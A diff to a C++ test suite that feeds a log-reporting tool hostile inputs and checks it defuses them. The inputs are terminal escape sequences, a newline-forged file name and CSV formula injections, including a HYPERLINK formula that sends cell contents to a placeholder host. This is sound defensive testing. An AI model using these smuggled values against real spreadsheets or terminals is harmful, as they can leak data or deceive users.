@@ -18,6 +18,8 @@
 
 namespace {
 
+using log_format::RunOutcome;
+
 namespace fs = std::filesystem;
 
 // 2026-12-13T18:00:00Z
@@ -38,11 +40,12 @@ struct Entry {
 
 struct HostileCase {
   const char* name;
-  std::vector<Entry> entries;
-  std::vector<std::string> arguments;  // "DIR" stands for the folder, "DIR/x" for a file in it
+  std::vector<Entry> entries = {};
+  // "DIR" stands for the folder, "DIR/x" for a file in it
+  std::vector<std::string> arguments = {"DIR"};
   int status;
-  std::vector<std::string> says;   // in standard output or standard error
-  std::vector<std::string> never;  // in neither
+  std::vector<std::string> says;        // in standard output or standard error
+  std::vector<std::string> never = {};  // in neither
 };
 void PrintTo(const HostileCase& c, std::ostream* out) {
   *out << c.name;
@@ -63,27 +66,22 @@ const HostileCase HostileCases[] = {
      .status = 1,
      .says = {"PC-0001.log:2: a line of PC-0002 in the log of PC-0001: no machine's run",
               "lines in the wrong file: 1", "unseen             1",
-              "clock ahead: latest run dated more than 5 minutes after 2026-12-13T18:00:00Z (1)"},
-     .never = {}},
+              "clock ahead: latest run dated more than 5 minutes after 2026-12-13T18:00:00Z (1)"}},
     {.name = "a_clock_once_ahead_hides_no_later_error",
      .entries = {{"PC-0001.log",
                   ToolLogLine("2099-01-01T00:00:00+00:00", "PC-0001", RunOutcome::Completed) +
                       Error}},
-     .arguments = {"DIR"},
      .status = 1,
      .says = {"error, by message (1 machine)"},
      .never = {"clock ahead"}},
     {.name = "a_clock_ahead_needs_attention",
      .entries = {{"PC-0001.log",
                   ToolLogLine("2026-12-13T18:05:01+00:00", "PC-0001", RunOutcome::Created)}},
-     .arguments = {"DIR"},
      .status = 1,
-     .says = {"clock ahead: latest run dated more than 5 minutes after 2026-12-13T18:00:00Z (1)"},
-     .never = {}},
+     .says = {"clock ahead: latest run dated more than 5 minutes after 2026-12-13T18:00:00Z (1)"}},
     {.name = "a_clock_within_the_skew_is_in_order",
      .entries = {{"PC-0001.log",
                   ToolLogLine("2026-12-13T19:05:00+01:00", "PC-0001", RunOutcome::Created)}},
-     .arguments = {"DIR"},
      .status = 0,
      .says = {"1 machine seen"},
      .never = {"clock ahead"}},
@@ -91,69 +89,54 @@ const HostileCase HostileCases[] = {
      .entries = {{"PC-0001.log",
                   ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present) +
                       Repeated("junk\n", 2999) + Repeated("\n", 1000)}},
-     .arguments = {"DIR"},
      .status = 0,
      .says = {"PC-0001.log:11: 1 field", "... and 3,989 more lines not understood in ",
               "lines not understood: 3999"},
      .never = {"PC-0001.log:12:"}},
     {.name = "only_junk_vouches_for_nothing",
      .entries = {{"PC-0001.log", "junk\n"}},
-     .arguments = {"DIR"},
      .status = 1,
-     .says = {"no machine seen"},
-     .never = {}},
+     .says = {"no machine seen"}},
     {.name = "an_empty_folder_vouches_for_nothing",
-     .entries = {},
-     .arguments = {"DIR"},
      .status = 1,
-     .says = {"0 machines seen", "no machine seen"},
-     .never = {}},
+     .says = {"0 machines seen", "no machine seen"}},
     {.name = "a_pipe_is_named_and_not_read",
      .entries = {{"PC-0001.log",
                   ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present)},
                  {"PC-0002.log", "", Entry::Pipe}},
-     .arguments = {"DIR"},
      .status = 2,
-     .says = {"PC-0002.log is a pipe, not a regular file; skipped", "1 machine seen"},
-     .never = {}},
+     .says = {"PC-0002.log is a pipe, not a regular file; skipped", "1 machine seen"}},
     {.name = "a_link_to_a_device_is_named_and_not_read",
      .entries = {{"PC-0002.log", "", Entry::LinkToZero}},
-     .arguments = {"DIR"},
      .status = 2,
-     .says = {"PC-0002.log is a device, not a regular file; skipped"},
-     .never = {}},
+     .says = {"PC-0002.log is a device, not a regular file; skipped"}},
     {.name = "a_folder_named_log_is_named",
      .entries = {{"sub.log", "", Entry::Folder}},
-     .arguments = {"DIR"},
      .status = 2,
-     .says = {"sub.log is a folder, not a regular file; skipped"},
-     .never = {}},
+     .says = {"sub.log is a folder, not a regular file; skipped"}},
     {.name = "a_pipe_named_directly_is_not_read",
      .entries = {{"PC-0002.log", "", Entry::Pipe}},
      .arguments = {"DIR/PC-0002.log"},
      .status = 2,
-     .says = {"PC-0002.log is not a regular file; skipped"},
-     .never = {}},
+     .says = {"PC-0002.log is not a regular file; skipped"}},
     {.name = "a_name_longer_than_a_computer_can_have",
      .entries = {{"shared.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "P", RunOutcome::Present),
-                            ComputerField, std::string(16, 'P'))}},
+                            log_format::ComputerField, std::string(16, 'P'))}},
      .arguments = {"DIR/shared.log"},
      .status = 1,
-     .says = {"shared.log:1: computer name longer than 15 characters"},
-     .never = {}},
+     .says = {"shared.log:1: computer name longer than 15 characters"}},
     {.name = "a_name_with_a_character_no_computer_can_have",
      .entries = {{"shared.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "P", RunOutcome::Present),
-                            ComputerField, "PC<1>")}},
+                            log_format::ComputerField, "PC<1>")}},
      .arguments = {"DIR/shared.log"},
      .status = 1,
-     .says = {"shared.log:1: computer name holds a character no computer name can hold"},
-     .never = {}},
+     .says = {"shared.log:1: computer name holds a character no computer name can hold"}},
     {.name = "control_bytes_reach_no_terminal",
      .entries = {{"PC-0001.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Error),
-                            MessageField, "\x1b]0;owned\x07\x1b[2J")},
+                            log_format::MessageField, "\x1b]0;owned\x07\x1b[2J")},
                  {"PC\x1b[31m.log",
                   ToolLogLine("2026-12-13T10:00:00", "PC-0003", RunOutcome::Present)}},
      .arguments = {"--csv", "-", "DIR"},
@@ -163,19 +146,18 @@ const HostileCase HostileCases[] = {
     {.name = "a_file_name_with_a_line_break_forges_no_line",
      .entries = {{"X\ncatalog-report: all fine.log",
                   ToolLogLine("2026-12-13T10:00:00", "PC-1", RunOutcome::Present)}},
-     .arguments = {"DIR"},
      .status = 1,
      .says = {"X\\x0acatalog-report: all fine.log:1: a line of PC-1"},
      .never = {"\ncatalog-report: all fine"}},
     {.name = "the_csv_runs_no_formula",
      .entries = {{"PC-0001.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Error),
-                            MessageField, "=HYPERLINK(\"http://x/?\"&A1,\"details\")")},
+                            log_format::MessageField, "=HYPERLINK(\"http://x/?\"&A1,\"details\")")},
                  {"-PC.log", WithField(ToolLogLine("2026-12-13T10:00:00", "-PC", RunOutcome::Error),
-                                       MessageField, "@SUM(1)")},
+                                       log_format::MessageField, "@SUM(1)")},
                  {"PC-0003.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0003", RunOutcome::Error),
-                            MessageField, "+1 -1")}},
+                            log_format::MessageField, "+1 -1")}},
      .arguments = {"--csv", "-", "DIR"},
      .status = 1,
      .says = {"\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"details\"\")\"", "'-PC,error", ",'@SUM(1),",
@@ -186,15 +168,13 @@ const HostileCase HostileCases[] = {
                   ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present)}},
      .arguments = {"DIR", "DIR/"},
      .status = 0,
-     .says = {"1 machine seen in 1 line of 1 file"},
-     .never = {}},
+     .says = {"1 machine seen in 1 line of 1 file"}},
     {.name = "a_file_and_its_folder_are_read_once",
      .entries = {{"PC-0001.log",
                   ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Present)}},
      .arguments = {"DIR/PC-0001.log", "DIR"},
      .status = 0,
-     .says = {"1 machine seen in 1 line of 1 file"},
-     .never = {}},
+     .says = {"1 machine seen in 1 line of 1 file"}},
 };
 
 class LogFolder : public ::testing::Test {
